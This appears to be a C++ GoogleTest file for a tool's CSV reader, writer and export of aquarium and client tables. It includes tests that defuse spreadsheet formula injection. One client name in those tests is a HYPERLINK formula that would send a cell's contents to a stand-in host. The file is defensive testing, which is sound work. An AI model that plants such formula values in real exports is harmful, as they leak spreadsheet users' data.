// CSV: the reader of either dialect, fed whole and in pieces, the fields
// the writer quotes, the rows written in pieces on any number of threads,
// and the export in each dialect through the real binary.
#include <algorithm>
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "console/terminal/encoding.h"
#include "console/tools/csv.h"
#include "storage/pool/thread_pool.h"
#include "tests/record_makers.h"
#include "tests/test_support.h"

namespace {

// A record as a test spells it: "line: field|field|field", then " !" and
// the fault's number when it has one.
std::string spelled(const CsvRecord& r, CsvFault fault) {
  std::string s = std::to_string(r.line) + ":";
  for (size_t i = 0; i < r.size(); ++i) s += (i > 0 ? "|" : " ") + std::string(r.field(i));
  // In the cases below, 1 stands for a record past the limit, 2 for a quote left open and 3 for
  // text after a closing quote.
  if (fault != CsvFault::NONE) s += " !" + std::to_string(static_cast<int>(fault));
  return s;
}

struct Read {
  std::vector<std::string> records;
  bool marked = false;
  CsvDialect dialect = CsvDialect::COMMA;
  const char* refusal = nullptr;
};

// The text fed in pieces of `piece` bytes (0: at once).
Read read_csv(const std::string& text, std::optional<CsvDialect> dialect, size_t piece = 0) {
  Read out;
  // Each record is turned into a string of its own inside the callback, so nothing here depends on
  // the record outliving the call.
  CsvReader reader(dialect, [&](const CsvRecord& r, CsvFault f) {
    out.records.push_back(spelled(r, f));
  });
  if (piece == 0) {
    reader.feed(text);
  } else {
    // substr cuts the last piece short when fewer than `piece` bytes are left.
    for (size_t i = 0; i < text.size(); i += piece) reader.feed(std::string_view(text).substr(i, piece));
  }
  // The end of the text completes what no line end has closed: a last row such as "1,,3", a
  // trailing CR, or a quote left open. The reader's state is read only after that.
  reader.finish();
  out.marked = reader.marked();
  out.dialect = reader.dialect();
  out.refusal = reader.refusal();
  return out;
}

const std::string MARK(UTF8_MARK);

TEST(CsvReader, ReadsEitherDialectWithItsQuotesLineEndsAndMark) {
  struct Case {
    const char* what;
    std::string text;
    std::optional<CsvDialect> forced;
    std::vector<std::string> records;
    CsvDialect dialect;
    bool marked;
  };
  const auto COMMA = CsvDialect::COMMA;
  const auto SEMI = CsvDialect::SEMICOLON;
  const Case cases[] = {
      {"RFC 4180 as --export writes it", "id,fio\r\n1,\"Орлов, И.\"\r\n2,Петрова\r\n", {},
       {"1: id|fio", "2: 1|Орлов, И.", "3: 2|Петрова"}, COMMA, false},
      {"the spreadsheet's dialect", MARK + "id;fio\r\n1;\"Орлов; И.\"\r\n2;a,b\r\n", {},
       {"1: id|fio", "2: 1|Орлов; И.", "3: 2|a,b"}, SEMI, true},
      {"semicolons without a mark", "fio;id\n\"x\";7\n", {}, {"1: fio|id", "2: x|7"}, SEMI, false},
      {"commas with a mark", MARK + "id,fio\n1,x\n", {}, {"1: id|fio", "2: 1|x"}, COMMA, true},
      {"one column: the mark makes it semicolons", MARK + "fio\nа,б\n", {}, {"1: fio", "2: а,б"},
       SEMI, true},
      {"one column, no mark: commas", "fio\n\"а,б\"\n", {}, {"1: fio", "2: а,б"}, COMMA, false},
      {"the option wins over the first line", "id,fio\n1;x\n", SEMI, {"1: id,fio", "2: 1|x"}, SEMI,
       false},
      {"a separator inside quotes in the header is none", "\"a;b\",c\n", {}, {"1: a;b|c"}, COMMA,
       false},
      {"quotes doubled, line breaks and separators inside quotes",
       "id,fio\n1,\"say \"\"hi\"\"\"\n2,\"two\r\nlines, and; more\"\n3,last\n", {},
       {"1: id|fio", "2: 1|say \"hi\"", "3: 2|two\r\nlines, and; more", "5: 3|last"}, COMMA, false},
      {"a quote inside an unquoted field is a quote", "a,b\n12\" tank,x\n", {},
       {"1: a|b", "2: 12\" tank|x"}, COMMA, false},
      {"empty fields, and the last row without a line end", "a,b,c\n,,\n1,,3", {},
       {"1: a|b|c", "3: 1||3"}, COMMA, false},
      {"blank lines and blank rows are no records", "\n\r\na;b\r\n\r\n;\r\n\"\";\r\nx;y\r\n\r\n", {},
       {"3: a|b", "7: x|y"}, SEMI, false},
      {"a lone CR inside a field stays", "a\nb\rc\n", {}, {"1: a", "2: b\rc"}, COMMA, false},
      {"a CR before the end of the text is the line end's", "a\nb\r", {}, {"1: a", "2: b"}, COMMA,
       false},
      {"a quoted CR stays", "a\n\"b\r\"\r\n", {}, {"1: a", "2: b\r"}, COMMA, false},
      {"something after a closing quote", "a,b\n\"x\"y,z\n\"p\"\r\rq,r\n1,2\n", {},
       {"1: a|b", "2: xy|z !3", "3: p\r\rq|r !3", "4: 1|2"}, COMMA, false},
      {"a quote left open runs to the end", "a,b\n1,\"open\n2,3\n", {},
       {"1: a|b", "2: 1|open\n2,3\n !2"}, COMMA, false},
  };
  for (const Case& c : cases) {
    // Pieces of one byte split every CR LF, doubled quote, Cyrillic letter and the mark itself, so
    // the reader has to carry its state from one feed to the next. Pieces of three take the mark
    // whole but cut the rest at shifting places. The result must be the same as for the text fed
    // at once.
    for (size_t piece : {size_t{0}, size_t{1}, size_t{3}}) {
      SCOPED_TRACE(std::string(c.what) + ", pieces of " + std::to_string(piece));
      Read r = read_csv(c.text, c.forced, piece);
      EXPECT_EQ(r.records, c.records);
      EXPECT_EQ(r.dialect, c.dialect);
      EXPECT_EQ(r.marked, c.marked);
      EXPECT_EQ(r.refusal, nullptr);
    }
  }
}

TEST(CsvReader, ARecordPastTheLimitIsRefusedAndTheNextOneKeepsItsLine) {
  // The field alone is as long as the limit, so the "1," before it takes the record over. The
  // third text below has no field bytes in its long record: its MAX_CSV_RECORD commas make one
  // field more than the limit, and the fields count as well.
  const std::string long_field(MAX_CSV_RECORD, 'x');
  for (const std::string& text :
       {"a,b\n1," + long_field + "\n2,y\n", "a,b\n1,\"" + long_field + "\n\"\n2,y\n",
        "a,b\n" + std::string(MAX_CSV_RECORD, ',') + "\n2,y\n"}) {
    for (size_t piece : {size_t{0}, size_t{7}}) {
      std::vector<std::string> lines;
      std::vector<CsvFault> faults;
      CsvReader reader({}, [&](const CsvRecord& r, CsvFault f) {
        lines.push_back(std::to_string(r.line));
        faults.push_back(f);
        // This holds for the refused record too: what the callback gets of it stays within the
        // limit, counted as its bytes plus one for each field.
        EXPECT_LE(r.bytes.size() + r.size(), MAX_CSV_RECORD);
      });
      // A piece of 0 means the whole text, so the step becomes the text's size; a step of 0 would
      // never end the loop.
      for (size_t i = 0; i < text.size(); i += piece == 0 ? text.size() : piece)
        reader.feed(std::string_view(text).substr(i, piece == 0 ? text.size() : piece));
      reader.finish();
      const bool spans = text.find("\"x") != std::string::npos;
      EXPECT_EQ(lines, (std::vector<std::string>{"1", "2", spans ? "4" : "3"}));
      EXPECT_EQ(faults, (std::vector<CsvFault>{CsvFault::NONE, CsvFault::TOO_LONG, CsvFault::NONE}));
    }
  }
  // A first line longer than a record decides the dialect by what it holds
  // before the limit.
  Read r = read_csv("h;" + std::string(MAX_CSV_RECORD + 10, 'h') + "\n1;2\n", {}, 5);
  // The field that ran over the limit is dropped and the finished "h" is kept. The semicolon came
  // before the limit, so the second line is split at its own semicolon.
  EXPECT_EQ(r.records, (std::vector<std::string>{"1: h !1", "2: 1|2"}));
}

TEST(CsvReader, AUtf16TextIsRefusedWhole) {
  // The sizes are given because the texts hold zero bytes, at which a string built from the bare
  // literal would end. The two texts are the same letters in little-endian and big-endian order,
  // each with its byte order mark.
  for (const std::string& text : {std::string("\xFF\xFEi\0d\0", 6), std::string("\xFE\xFF\0i\0d", 6)}) {
    Read r = read_csv(text, {});
    EXPECT_TRUE(r.records.empty());
    EXPECT_NE(r.refusal, nullptr);
  }
}

TEST(CsvWriter, FieldsAreQuotedWhereTheirDialectNeeds) {
  struct Case {
    std::string text;
    std::string comma, semicolon;
  };
  // The semicolon dialect also quotes a field with a comma, while the comma dialect leaves a
  // semicolon bare. A tab needs no quotes in either, and an empty text is written as nothing.
  const Case cases[] = {
      {"plain", "plain", "plain"},
      {"a,b", "\"a,b\"", "\"a,b\""},
      {"a;b", "a;b", "\"a;b\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\"", "\"say \"\"hi\"\"\""},
      {"two\r\nlines", "\"two\r\nlines\"", "\"two\r\nlines\""},
      {"tab\there", "tab\there", "tab\there"},
      {"", "", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    EXPECT_EQ(csv_field(c.text, CsvDialect::COMMA), c.comma);
    EXPECT_EQ(csv_field(c.text, CsvDialect::SEMICOLON), c.semicolon);
    // What is written reads back as the text it was written from.
    for (CsvDialect d : {CsvDialect::COMMA, CsvDialect::SEMICOLON}) {
      // The second field "z" keeps the row from being blank when the text is empty: a row of empty
      // fields only is skipped by the reader, and there would be no record to compare.
      std::string row = csv_field(c.text, d) + csv_separator(d) + "z\r\n";
      Read r = read_csv("a" + std::string(1, csv_separator(d)) + "b\r\n" + row, d);
      // This has to stop the test on a failure, because the next line reads the second record.
      ASSERT_EQ(r.records.size(), 2u);
      EXPECT_EQ(r.records[1], "2: " + c.text + "|z");
    }
  }
}

TEST(CsvWriter, ASemicolonTextThatASpreadsheetWouldRunGetsAnApostropheTheReaderTakesAway) {
  struct Case {
    std::string text;
    std::string comma, semicolon;
  };
  const Case cases[] = {
      {"=1+1", "=1+1", "'=1+1"},
      {"+7 900", "+7 900", "'+7 900"},
      {"-5%", "-5%", "'-5%"},
      {"@SUM(A1)", "@SUM(A1)", "'@SUM(A1)"},
      {"\tx", "\tx", "'\tx"},
      {"\rx", "\"\rx\"", "\"'\rx\""},  // the mark goes inside the quotes
      {"'Ромашка", "'Ромашка", "''Ромашка"},
      {"'", "'", "''"},
      {"=A1;B1", "=A1;B1", "\"'=A1;B1\""},
      {"=\"x\"", "\"=\"\"x\"\"\"", "\"'=\"\"x\"\"\""},
      {"a=b-c", "a=b-c", "a=b-c"},  // only the first character counts
      {"", "", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    EXPECT_EQ(csv_field(c.text, CsvDialect::COMMA), c.comma);
    EXPECT_EQ(csv_field(c.text, CsvDialect::SEMICOLON), c.semicolon);
    const std::string row = csv_field(c.text, CsvDialect::SEMICOLON) + ";z\r\n";
    CsvReader reader(CsvDialect::SEMICOLON, [&](const CsvRecord& r, CsvFault f) {
      EXPECT_EQ(f, CsvFault::NONE);
      EXPECT_EQ(csv_unmarked(r.field(0)), c.text);
    });
    reader.feed(row);
    reader.finish();
  }
  // An apostrophe that no such character follows is the text's own.
  for (const char* own : {"'Ромашка", "'", "'a'", "' =x"}) EXPECT_EQ(csv_unmarked(own), own);
}

// ---- the rows in pieces ----

// Texts of every shape a stored text takes: empty, the longest, every byte
// of code page 866 above ASCII (the box-drawing ones are three bytes of
// UTF-8), control bytes ('?' on the way out) where a mark or a quote would
// be decided, the separators and quotes of both dialects, and the starts a
// spreadsheet would run.
std::vector<std::string> irregular_texts() {
  std::vector<std::string> texts = {"", "Иванов", "a,b", "a;b", "\"", "\"\"x\"", "=1+1", "+7",
                                    "-", "@x", "\tотступ", "'", "''a", "\r=x", "\x01;", "a\x7f\"",
                                    "\x1b[31m", " =lead", std::string(MAX_TEXT, '"'),
                                    std::string(MAX_TEXT, 'x')};
  std::string high;
  for (int b = 0x80; b <= 0xFF; ++b) high += static_cast<char>(b);
  texts.push_back(high.substr(0, MAX_TEXT));
  texts.push_back(high.substr(MAX_TEXT - 30));
  texts.push_back(std::string(MAX_TEXT, '\xB0'));  // ░, three bytes each
  texts.push_back(cp("Морской, \"200 л\"; юг"));
  return texts;
}

// A table of `n` records of the type, its texts and integers going round
// the irregular ones.
template <typename Record>
Table<Record> irregular_table(size_t n) {
  const std::vector<std::string> texts = irregular_texts();
  const int32_t ints[] = {0, 1, -1, 7, 99999999, 100000000, INT32_MAX, INT32_MIN, -100000000};
  Table<Record> t;
  for (size_t i = 0; i < n; ++i) {
    Record r;
    size_t k = i;
    visit_fields<Record>([&](auto f) {
      constexpr Field<Record> field = FIELDS<Record>[f];
      if constexpr (field.kind == FieldKind::INTEGER) r.*field.integer = ints[k++ % std::size(ints)];
      else set_text(r, texts[k++ % texts.size()]);
      return true;
    });
    t.items.push_back(r);
  }
  return t;
}

// The table as the fields are defined one at a time: csv_field of the text
// in UTF-8 with its control bytes made '?'.
template <typename Record>
std::string field_by_field(const Table<Record>& t, const Encoding& utf8, CsvDialect dialect) {
  const char sep = csv_separator(dialect);
  std::string out(dialect == CsvDialect::SEMICOLON ? UTF8_MARK : "");
  for (size_t i = 0; i < FIELD_COUNT<Record>; ++i)
    out += (i > 0 ? std::string(1, sep) : "") + FIELDS<Record>[i].name;
  out += "\r\n";
  for (const Record& r : t.items) {
    for (size_t i = 0; i < FIELD_COUNT<Record>; ++i) {
      const Field<Record>& f = FIELDS<Record>[i];
      if (i > 0) out += sep;
      if (f.kind == FieldKind::INTEGER) {
        out += std::to_string(r.*(f.integer));
        continue;
      }
      std::string text(r.*(f.text));
      std::replace_if(text.begin(), text.end(), is_control_byte, '?');
      out += csv_field(to_console(utf8, text), dialect);
    }
    out += "\r\n";
  }
  return out;
}

// Whether a text of the table holds a control byte.
template <typename Record>
bool holds_control(const Table<Record>& t) {
  for (const Record& r : t.items)
    for (const Field<Record>& f : FIELDS<Record>)
      if (f.kind == FieldKind::TEXT && std::ranges::any_of(std::string_view(r.*(f.text)), is_control_byte))
        return true;
  return false;
}

// The pieces the sink was handed, joined, and how many there were; whether
// they told of a control byte is checked against the table.
template <typename Record>
std::string written(const Table<Record>& t, const Encoding& utf8, CsvDialect dialect,
                    size_t& pieces) {
  std::string out;
  pieces = 0;
  bool control = !holds_control(t);
  EXPECT_TRUE(write_csv(t, utf8, dialect, [&](std::string_view piece) {
    out.append(piece);
    ++pieces;
    return true;
  }, &control));
  EXPECT_EQ(control, holds_control(t));
  return out;
}

template <typename Record>
void check_rows_in_pieces(const char* what, size_t n) {
  SCOPED_TRACE(what);
  Encoding utf8;
  ASSERT_TRUE(open_encoding("UTF-8", utf8));
  // The irregular texts, and the same with every control byte made a letter.
  Table<Record> clean = irregular_table<Record>(n);
  for (Record& r : clean.items)
    for (const Field<Record>& f : FIELDS<Record>)
      if (f.kind == FieldKind::TEXT)
        for (char* c = r.*(f.text); *c != '\0'; ++c)
          if (is_control_byte(*c)) *c = 'x';
  const Table<Record> tables[] = {irregular_table<Record>(n), clean};
  for (size_t t = 0; t < 2; ++t) {
    for (CsvDialect dialect : {CsvDialect::COMMA, CsvDialect::SEMICOLON}) {
      SCOPED_TRACE(std::string(t == 0 ? "irregular, " : "no control byte, ") +
                   (dialect == CsvDialect::COMMA ? "comma" : "semicolon"));
      const std::string expected = field_by_field(tables[t], utf8, dialect);
      size_t pieces = 0;
      EXPECT_EQ(written(tables[t], utf8, dialect, pieces), expected);
      EXPECT_EQ(pieces, 1u);
      EXPECT_EQ(written(Table<Record>{}, utf8, dialect, pieces),
                field_by_field(Table<Record>{}, utf8, dialect));
      for (unsigned threads : {1u, 2u, 3u, 8u}) {
        for (size_t split : {1u, 300u}) {
          SCOPED_TRACE(std::to_string(threads) + " threads, split " + std::to_string(split));
          PoolSettingsOverride over(PoolSettings{threads, split, 0});
          EXPECT_EQ(written(tables[t], utf8, dialect, pieces), expected);
          EXPECT_GT(pieces, split == 1 ? n - 1 : 2u);
        }
      }
    }
  }
}

TEST(CsvRows, InPiecesOnAnyThreadsEveryTableIsWrittenAsItsFieldsAreOneByOne) {
  check_rows_in_pieces<Aquarium>("aquariums", 150);
  check_rows_in_pieces<Feed>("feeds", 150);
  check_rows_in_pieces<Fish>("species", 150);
  check_rows_in_pieces<Specimen>("specimens", 150);
  check_rows_in_pieces<Client>("clients", 150);
  check_rows_in_pieces<Order>("orders", 150);
}

// A sink that refuses a piece ends the job: nothing after it is handed over.
TEST(CsvRows, ASinkThatRefusesAPieceIsHandedNothingMore) {
  Encoding utf8;
  ASSERT_TRUE(open_encoding("UTF-8", utf8));
  const Table<Client> table = irregular_table<Client>(200);
  for (unsigned threads : {1u, 3u, 8u}) {
    SCOPED_TRACE(std::to_string(threads) + " threads");
    PoolSettingsOverride over(PoolSettings{threads, 1, 0});
    std::string out;
    size_t calls = 0;
    EXPECT_FALSE(write_csv(table, utf8, CsvDialect::COMMA, [&](std::string_view piece) {
      out.append(piece);
      return ++calls < 5;
    }));
    EXPECT_EQ(calls, 5u);
    const std::string whole = csv_of(table, utf8, CsvDialect::COMMA);
    EXPECT_EQ(whole.compare(0, out.size(), out), 0);
    EXPECT_LT(out.size(), whole.size());
  }
}

TEST(CsvExport, TheSemicolonDialectHasTheMarkAndSemicolonsAndPlainExportStaysAsItWas) {
  TempFolder folder;
  // One name holds a comma and the other a semicolon, so the two dialects differ in what they
  // quote: the semicolon export quotes both names, the comma export only the first.
  write_db("2\n1\n" + cp("Морской, 200 л") + "\n1\n2\n" + cp("Окно; юг") + "\n2\n", "", "", "", "",
           "");
  RunResult r = run_binary_with({"--export", "aquarium", "--csv=semicolon"});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.out, MARK + "id;name;type\r\n1;\"Морской, 200 л\";1\r\n2;\"Окно; юг\";2\r\n");
  // There is no mark in front, and the name with the semicolon stays unquoted.
  const std::string plain = "id,name,type\r\n1,\"Морской, 200 л\",1\r\n2,Окно; юг,2\r\n";
  r = run_binary_with({"--export", "aquarium"});
  EXPECT_EQ(r.out, plain);
  // Naming the comma dialect must give the same bytes as leaving the option out. This call also
  // passes the value as a separate argument and puts the option before --export, unlike the first
  // call.
  r = run_binary_with({"--csv", "comma", "--export", "aquarium"});
  EXPECT_EQ(r.out, plain);
}

TEST(CsvExport, NamesASpreadsheetWouldRunAreMarkedAndTheSemicolonFileImportsBackByteForByte) {
  TempFolder folder;
  const std::vector<std::string> names = {
      "=1+1", "+7 900", "-скидка", "@admin", "\tотступ", "'Ромашка", "=HYPERLINK(\"http://x/?a=\"&A2;\"Жми\")",
      "Иванов"};
  std::string clients = std::to_string(names.size()) + "\n";
  for (size_t i = 0; i < names.size(); ++i) clients += std::to_string(i + 1) + "\n" + cp(names[i]) + "\n";
  write_db("1\n-5\n-1\n0\n", "", "", "", clients, "");
  // Numbers are no text cells: a negative one stays a number.
  EXPECT_EQ(run_binary_with({"--export", "aquarium", "--csv=semicolon"}).out,
            MARK + "id;name;type\r\n-5;'-1;0\r\n");
  RunResult r = run_binary_with({"--export", "client", "--csv=semicolon"});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.err, "");
  const std::string exported = MARK +
                               "id;fio\r\n"
                               "1;'=1+1\r\n"
                               "2;'+7 900\r\n"
                               "3;'-скидка\r\n"
                               "4;'@admin\r\n"
                               "5;'\tотступ\r\n"
                               "6;''Ромашка\r\n"
                               "7;\"'=HYPERLINK(\"\"http://x/?a=\"\"&A2;\"\"Жми\"\")\"\r\n"
                               "8;Иванов\r\n";
  EXPECT_EQ(r.out, exported);
  // The comma dialect is for tools: every name as it is.
  r = run_binary_with({"--export", "client"});
  EXPECT_EQ(r.out,
            "id,fio\r\n1,=1+1\r\n2,+7 900\r\n3,-скидка\r\n4,@admin\r\n5,\tотступ\r\n"
            "6,'Ромашка\r\n7,\"=HYPERLINK(\"\"http://x/?a=\"\"&A2;\"\"Жми\"\")\"\r\n8,Иванов\r\n");
  // The semicolon file into an emptied table gives the same records back.
  write_file("clients.csv", exported);
  write_file("db/client", "0\n");
  r = run_binary_with({"--import", "client", "clients.csv"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(file("db/client"), clients);
  EXPECT_EQ(run_binary_with({"--export", "client", "--csv=semicolon"}).out, exported);
}

}  // namespace
